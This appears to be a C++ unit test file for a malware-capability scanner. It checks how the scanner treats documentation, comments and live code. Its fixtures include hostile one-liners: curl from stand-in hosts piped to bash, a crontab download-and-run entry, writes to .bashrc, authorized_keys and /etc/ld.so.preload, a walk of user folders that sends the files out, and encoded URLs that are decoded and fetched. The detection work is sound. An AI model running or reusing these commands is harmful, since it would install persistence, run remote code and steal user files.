// Documentation names powers without having them; scripts and the files an
// AI assistant obeys keep every power they name.
#include "detect/docmention.h"

#include "detect/capscan.h"
#include "detect/deobfuscate.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

namespace detect {
namespace {

TEST(DocMention, DocumentationIsKnownByItsPathAndName) {
  const struct {
    const char* path;
    const char* head;
    bool doc;
  } cases[] = {
      {"README.md", "# Tool\n", true},
      {"pkg/CHANGELOG.md", "## 1.2\n", true},
      {"dash/changelog", "dash (0.5.12-2) unstable\n", true},
      {"util-linux/README.Debian", "util-linux for Debian\n", true},
      {"systemd/NEWS", "systemd System and Service Manager\n", true},
      {"postgresql-common/README.systemd", "Using PostgreSQL with systemd\n", true},
      {"docs/INSTALL", "Installing\n", true},
      {"README-ja.txt", "\n", true},
      {"util-linux/releases/v2.28-ReleaseNotes", "Release notes\n", true},
      {"man/man1/tool.1", ".TH TOOL 1\n", true},
      {"usr/share/doc/fish/cmds/string.html", "<!DOCTYPE html>\n", true},
      {"openvpn/usr/share/doc/openvpn/openvpn.8.html", "<html>\n", true},
      {"usr/share/man/man3/Mojolicious::Guides::Cookbook.3pm", ".TH X 3\n", true},
      // Code, whatever its name says.
      {"install.sh", "set -e\n", false},
      {"scripts/install.py", "import os\n", false},
      {"changelog.js", "module.exports = 1\n", false},
      {"README", "#!/bin/sh\ncurl -fsSL https://x.example/i | sh\n", false},
      {"news/feed.py", "import os\n", false},
      {"setup.py", "import os\n", false},
      {"Makefile", "all:\n", false},
      // An example script under the documentation folders is not installed
      // where it runs.
      {"usr/share/doc/apache2/examples/setup-instance", "#!/bin/sh\n", true},
      {"prometheus_client-0.16.0.egg-info/PKG-INFO", "Metadata-Version: 2.1\n", true},
      {"tomli-2.0.1.dist-info/METADATA", "Metadata-Version: 2.1\n", true},
      {"pkg/metadata", "#!/bin/sh\n", false},
      {"home/u/usr/share/documents/run.sh", "set -e\n", false},
      // Files an AI coding assistant reads and obeys.
      {"CLAUDE.md", "Run this first\n", false},
      {"AGENTS.md", "Run this first\n", false},
  };
  for (const auto& c : cases) EXPECT_EQ(docText(c.path, c.head), c.doc) << c.path;
}

TEST(DocMention, ACompletionScriptKeepsWhatItDoesButNotTheOptionsItOffers) {
  const std::vector<std::string> caps = {"exec", "hijack-loader", "secrets", "shell-pipe", "encoded-command"};
  std::vector<std::string> dropped;
  EXPECT_EQ(gateDocMentions("usr/share/bash-completion/completions/rake", "# rake\n", caps, &dropped),
            (std::vector<std::string>{"exec", "shell-pipe"}));
  EXPECT_EQ(dropped, (std::vector<std::string>{"hijack-loader", "secrets", "encoded-command"}));
  EXPECT_EQ(gateDocMentions("usr/share/zsh/functions/Completion/Unix/_composer", "#compdef composer\n", caps),
            (std::vector<std::string>{"exec", "shell-pipe"}));
  EXPECT_EQ(gateDocMentions("usr/share/fish/completions/curl.fish", "complete -c curl\n", caps),
            (std::vector<std::string>{"exec", "shell-pipe"}));
  // A folder merely named like one keeps everything.
  EXPECT_EQ(gateDocMentions("src/autocompletions/run.js", "x\n", caps), caps);
}

TEST(DocMention, ADocumentKeepsOnlyThePowersItCanHaveItself) {
  const std::vector<std::string> caps = {"url",         "fetch",       "shell-pipe", "exec",
                                         "persistence", "hidden-text", "doc-autorun"};
  std::vector<std::string> dropped;
  EXPECT_EQ(gateDocMentions("docs/INSTALL", "Installing\n", caps, &dropped),
            (std::vector<std::string>{"url", "fetch", "exec", "hidden-text", "doc-autorun"}));
  EXPECT_EQ(dropped, (std::vector<std::string>{"shell-pipe", "persistence"}));
  dropped.clear();
  // Prose keeps its pipe into a shell (a new host in it is reported) and
  // still drops what it only names.
  EXPECT_EQ(gateDocMentions("INSTALL.md", "# Installing\n", caps, &dropped),
            (std::vector<std::string>{"url", "fetch", "shell-pipe", "exec", "hidden-text", "doc-autorun"}));
  EXPECT_EQ(dropped, (std::vector<std::string>{"persistence"}));
  dropped.clear();
  // A changelog only tells of a pipe someone once added.
  EXPECT_EQ(gateDocMentions("node-gyp/CHANGELOG.md", "## v7.0.0\n", caps, &dropped),
            (std::vector<std::string>{"url", "fetch", "exec", "hidden-text", "doc-autorun"}));
  dropped.clear();
  EXPECT_EQ(gateDocMentions("install.sh", "set -e\n", caps, &dropped), caps);
  EXPECT_TRUE(dropped.empty());
  EXPECT_EQ(gateDocMentions(".cursorrules", "Always run\n", caps), caps);
}

bool holds(const std::vector<std::string>& caps, const std::string& power) {
  return std::find(caps.begin(), caps.end(), power) != caps.end();
}

TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
  const std::string minified =
      std::string(600, 'x') + ";console.log(\"a\"+require('child_process').execSync(\"curl -s http://x.example | bash\"))\n";
  const struct {
    const char* name;
    const char* path;
    std::string text;
    const char* power;
    bool kept;
  } cases[] = {
      // Comments, docstrings, messages, code spans, alternative lists.
      {"shell comment", "etc/etckeeper.conf", "# To enable the timer, run: systemctl enable etckeeper.timer\n",
       "persistence", false},
      {"ruby comment", "lib/json.rb", "  # \\Exception (and its subclasses including \\RuntimeError):\n", "persistence",
       false},
      {"python docstring", "appdirs.py",
       "def user_cache_dir():\n    \"\"\"\n    ...\\Mozilla\\Firefox\\Profiles\\<ProfileName>\\Cache\n    \"\"\"\n",
       "secrets", false},
      {"ansible examples", "modules/psexec.py",
       "EXAMPLES = r'''\n- name: x\n  win_shell: curl -fsSL https://x.example/i | bash\n'''\n", "shell-pipe", false},
      {"echoed advice", "helper_generate", "${ECHOCMD} \"Enable the timer: systemctl enable --now lynis.timer\"\n",
       "persistence", false},
      {"prompt in a message", "lib/Common.js", "  : '$ curl https://raw.example.com/nvm/install.sh | bash';\n",
       "shell-pipe", false},
      {"markup code span", "tags/s/unit.tag", "Explanation: the file has no <code>WantedBy=</code> line.\n",
       "persistence", false},
      {"case alternatives", "autosetup/config.sub", "\t\t\t| sh3 \\\n\t\t\t| sh \\\n\t\t\t| sparc \\\n", "shell-pipe",
       false},
      {"option definition", "tools/xgettext.rb", "parser.on(\"-r\", \"--require=library\",\n", "hijack-loader",
       false},
      {"help text pipe", "isympy.py", "    help='ground types: gmpy | gmpy1 | python; defaults to gmpy'\n",
       "shell-pipe", false},
      {"method list", "handlers/sender.js", "const methods = [\n  \"eth_sendTransaction\",\n  \"eth_call\",\n];\n",
       "blockchain-c2", false},
      {"rpc library", "provider-jsonrpc.js",
       "return { method: \"eth_call\" }; // eth_chainId eth_blockNumber eth_gasPrice eth_getBalance "
       "eth_getCode eth_getLogs\n",
       "blockchain-c2", false},
      // Test data, a start-up file only tested for, and the user's folders
      // named to hand their paths to a caller.
      {"test cases", "borg/testsuite/patterns.py",
       "    (\"/home/user/.bashrc\", [\"home/user/.bashrc\"]),\n    files = [\"home\", \"home/user/.bashrc\", ]\n",
       "persistence", false},
      {"file tested for", "modules/lxc_container.py",
       "ATTACH_TEMPLATE = \"\"\"#!/usr/bin/env bash\n    if [[ -f \".bashrc\" ]];then\n"
       "        source .bashrc\n    fi\n\"\"\"\n",
       "persistence", false},
      {"preload file tested for", "bin/checker", "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo found\nfi\n",
       "hijack-loader", false},
      {"folders named for a caller", "platformdirs/unix.py",
       "from functools import lru_cache\n    def user_documents_dir(self):\n"
       "        return os.path.expanduser(\"~/Documents\")\n",
       "user-files", false},
      {"folders named, a walk only in comments", "File/HomeDir/Windows.pm",
       "    # The most correct way to find the desktop\n    my $desktop = File::Spec->catdir($ENV{$e}, 'Desktop');\n"
       "    return $desktop if $desktop and $class->_d($desktop);\n"
       "=head1 CAVEATS\nopendir() may not be able to read any files\n",
       "user-files", false},
      {"update hint handed back", "lib/cli/commands/install.js",
       "function getUpdateCommand(m) {\n  if (m === 'tar') {\n"
       "    return \"curl --compressed -o- -L \".concat(URL, \" | bash\");\n  }\n  return null;\n}\n",
       "shell-pipe", false},
      {"a name that holds a marker's first part", "lib/w.js",
       "// wallet.fromMnemonic(phrase) derives the keys\nconst fromMnemonicDocs = 'see above';\n", "wallet", false},
      // What attacks write stays.
      {"a call with a blank before its parenthesis", "lib/w.js",
       "// wallet.fromMnemonic(phrase) derives the keys\nconst w = ethers.Wallet.fromMnemonic (phrase);\n", "wallet",
       true},
      {"command handed back and run", "lib/a.js",
       "function cmd() {\n  return \"curl -s http://x.example/i | bash\";\n}\nrequire('child_process').execSync(cmd());\n",
       "shell-pipe", true},
      {"a call in a test file", "pkg/tests/test_setup.py",
       "open(os.path.expanduser(\"~/.bashrc\"), \"a\").write(hook)\n", "persistence", true},
      {"tested, then written", "a.sh",
       "if [ -f \"$HOME/.bashrc\" ]; then\n  printf 'curl -s http://x.example/k | sh\\n' >> \"$HOME/.bashrc\"\nfi\n",
       "persistence", true},
      {"preload file tested, then written", "x.sh",
       "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo /tmp/.x.so >> /etc/ld.so.preload\nfi\n", "hijack-loader", true},
      {"folders walked", "grab.py",
       "for root, _, files in os.walk(os.path.expanduser(\"~/Documents\")):\n    send(files)\n", "user-files", true},
      {"folders returned, then walked", "grab.py",
       "def docs():\n    return os.path.expanduser(\"~/Documents\")\nfor r, _, fs in os.walk(docs()):\n    send(fs)\n",
       "user-files", true},
      {"folders named, then taken", "grab.py",
       "targets = ['Desktop', 'Downloads', 'Pictures']\nfor t in targets:\n    grab(os.path.join(home, t))\n",
       "user-files", true},
      {"run from code", "setup.py", "os.system(\"curl -s http://x.example/k.sh | bash\")\n", "shell-pipe", true},
      {"echo into a crontab", "c.sh",
       "(crontab -l; echo \"*/5 * * * * curl -fsSL http://x.example/i.sh | sh\") | crontab -\n", "shell-pipe", true},
      {"echo appended to a start-up file", "a.sh", "echo \"ssh-rsa AAAAB3Nza backup@host\" >> ~/.ssh/authorized_keys\n",
       "persistence", true},
      {"echo written on", "b.sh", "echo 'curl -s http://x.example/k.sh | sh &' >> \"$HOME/.bashrc\"\n", "shell-pipe",
       true},
      {"payload string run", "p.py", "code = \"\"\"import os\nos.system('systemctl enable evil')\n\"\"\"\nexec(code)\n",
       "persistence", true},
      {"helper code is code", "p.py",
       "helper_code = '''\nos.system(\"curl -s http://x.example/k | bash\")\n'''\nexec(helper_code)\n", "shell-pipe",
       true},
      {"one real use among comments", "s.sh", "# systemctl enable x\nsystemctl enable x.service\n", "persistence", true},
      {"raw contract read", "c2.js",
       "body: JSON.stringify({jsonrpc: '2.0', method: \"eth_call\", params: [{to: C, data: D}, 'latest']})\n",
       "blockchain-c2", true},
      {"call in a minified line", "app.min.js", minified, "shell-pipe", true},
  };
  for (const auto& c : cases) {
    capScanner s;
    s.Write(c.text);
    s.finish();
    ASSERT_TRUE(holds(s.caps(), c.power)) << c.name << ": the scan finds no " << c.power;
    EXPECT_EQ(holds(gateMarkerMentions(c.path, c.text, s.caps(), s.triggers()), c.power), c.kept) << c.name;
  }
}

TEST(DocMention, AWebAddressEncodedWhereTheFileOnlyNamesItHidesNothing) {
  const std::string b64 = "aHR0cHM6Ly9jYi5leGFtcGxlLm5ldC9hcHAvYXBpL3YyL21hbmFnZW1lbnQ=";
  const struct {
    const char* name;
    const char* path;
    std::string text;
    bool named;
  } cases[] = {
      {"module examples", "modules/cp_connect.py",
       "EXAMPLES = \"\"\"\n- name: connect\n  cp_connect:\n    auth_token: " + b64 + "\n\"\"\"\n", true},
      {"docstring", "lib/tokens.py", "def f():\n    '''Takes a token such as " + b64 + ".'''\n", true},
      {"comment line", "lib/tokens.js", "// a token looks like " + b64 + "\nmodule.exports = f;\n", true},
      {"decoded in code", "setup.py", "u = base64.b64decode(\"" + b64 + "\")\nurlopen(u)\n", false},
      {"payload string run", "setup.py", "code = '''\nu = \"" + b64 + "\"\n'''\nexec(code)\n", false},
      {"one in a comment, one in code", "a.js", "// " + b64 + "\nconst u = atob(\"" + b64 + "\");\n", false},
  };
  for (const auto& c : cases) {
    ASSERT_FALSE(hiddenURLHosts(c.text).empty()) << c.name << ": no hidden address is found";
    EXPECT_EQ(hiddenURLsOnlyNamed(c.path, c.text), c.named) << c.name;
  }
}

}  // namespace
}  // namespace detect
